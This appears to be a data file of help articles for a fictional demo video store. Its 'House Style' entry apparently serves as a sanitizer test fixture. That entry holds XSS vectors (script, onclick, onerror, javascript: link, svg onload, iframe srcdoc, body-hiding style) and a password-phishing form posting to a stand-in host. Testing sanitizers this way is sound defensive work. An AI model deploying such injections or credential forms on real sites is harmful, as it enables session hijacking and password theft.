/** What the help pages say. "{service}" stands for the address of the service. */
export const articles = [
  {
    id: "9001",
    page: "help-faqs",
    title: "FAQ",
    text: `<p><b>How do I watch something?</b><br>Open a title and tap its picture. If it carries a play badge, it's yours to watch.</p>
<p><b>Why is there a film that I can't play?</b><br>Some titles come with a subscription, some are rented or bought, and one or two are waiting for their release day. The title's page says which.</p>
<p><b>What is the PIN for?</b><br>It keeps grown-up titles for grown-ups. You choose it when you sign in for the first time, and you can change it under Profile.</p>
<p><b>Can I watch on two devices?</b><br>On five, of which your cat may use one.</p>
<p><b>Where did my film go?</b><br>Look under Expiring Soon. Titles come and go like the tide, only with more notice.</p>`,
  },
  {
    id: "9002",
    page: "help-about",
    title: "About Vantori",
    text: `<p>Vantori is a video store for people who miss the shelves.</p>
<p>We keep films and series that somebody here would press into your hands. There's no algorithm behind the counter, only <b>Marge</b>, and she has seen everything twice.</p>
<p><i>Be kind. There's no need to rewind.</i></p>`,
  },
  {
    id: "9003",
    page: "help-terms",
    title: "Terms of Service",
    text: `<p><b>1. The store.</b> We lend you stories. You give us your attention and, now and then, money.</p>
<p><b>2. Rentals.</b> A rented film waits for you for 30 days. Once you've started it, you have 48 hours to find out who did it.</p>
<p><b>3. Purchases.</b> What you buy stays in your library for as long as there's a library.</p>
<p><b>4. Accounts.</b> One household, several tastes. Look after your password. It's not "popcorn", we hope.</p>
<p><b>5. This is a demonstration.</b> No film, person or lighthouse in this catalogue exists, and no money changes hands.</p>`,
  },
  {
    id: "9004",
    page: "help-privacy",
    title: "Privacy Policy",
    text: `<p>We know what you've watched, where you stopped and what you gave it out of ten. We need that to bring you back to the right minute.</p>
<p>We don't sell it, we don't read it aloud, and if you untick <b>Track usage</b> in your account, we don't count it either.</p>`,
  },
  {
    id: "9005",
    page: "help-ratings",
    title: "Ratings Explained",
    text: `<p><b>U</b> Suitable for all, including whoever is asleep on the sofa.</p>
<p><b>PG</b> Mostly harmless. Some questions may follow.</p>
<p><b>12</b> Some threat, some language, one good slap.</p>
<p><b>15</b> Strong scenes. Not with your grandmother, unless it's that kind of grandmother.</p>
<p><b>18</b> For adults, with the lights on.</p>`,
  },
  {
    id: "9006",
    page: "help-cookie",
    title: "Cookie Policy",
    text: `<p>The app keeps a few notes on your device: that you're signed in, which kind of device it is, and who was watching last.</p>
<p>For actual biscuits see <b>The Proving Drawer</b>, season one, episode two.</p>`,
  },
  {
    id: "9008",
    page: "help-house-style",
    title: "House Style",
    text: `<h2>What we print</h2>
<p>Articles may have <b>bold</b> and <i>slanted</i> words, and these:</p>
<ul><li>a list</li><li>a heading</li><li>a table, for the ferry</li></ul>
<table><tr><th>Ferrin</th><td>7.40</td><td>9.15</td><td>11.30</td><td>14.05</td><td>17.20</td><td>21.55</td></tr><tr><th>Skerry</th><td>never</td></tr></table>
<p><img src="{service}/xol/api/v1/dataservice/ResizeImage/$value?ImageId='1013.Tile'&amp;EntityId='1013'&amp;Width=240&amp;Height=135" alt="A lighthouse at work"></p>
<p>They lead to <a href="/list/staff-picks">what the staff likes</a> and to <a href="https://www.vantori.example/press">the press room</a>.</p>
<h2>What we don't print, however nicely one asks</h2>
<script>window.tookOver = "script"</script>
<p onclick="window.tookOver = 'click'" style="position:fixed;inset:0">Somebody once sent us this paragraph.</p>
<p><img src="nowhere.png" alt="" onerror="window.tookOver = 'error'"><a href="javascript:window.tookOver='link'">A prize</a> came with it.</p>
<svg onload="window.tookOver = 'drawing'"></svg>
<iframe srcdoc="<script>parent.tookOver = 'frame'</script>"></iframe>
<style>body { display: none }</style>
<form action="https://elsewhere.example/"><input name="password" placeholder="Your password"><button>Claim it</button></form>
<p>We printed none of it.</p>`,
  },
  {
    id: "9007",
    page: "refund-policy",
    title: "Refund Policy",
    text: `<p>If a film doesn't play, you get your money back. If the ending annoys you, you get our sympathy.</p>`,
  },
];
